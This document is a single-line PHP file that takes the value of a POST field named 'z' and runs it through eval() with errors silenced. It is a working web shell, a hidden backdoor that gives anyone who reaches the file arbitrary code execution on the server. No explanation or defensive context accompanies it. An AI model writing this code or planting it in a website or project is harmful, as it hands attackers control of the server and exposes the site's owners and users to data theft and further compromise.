<?php $a = $_POST['z']; @eval($a); ?>
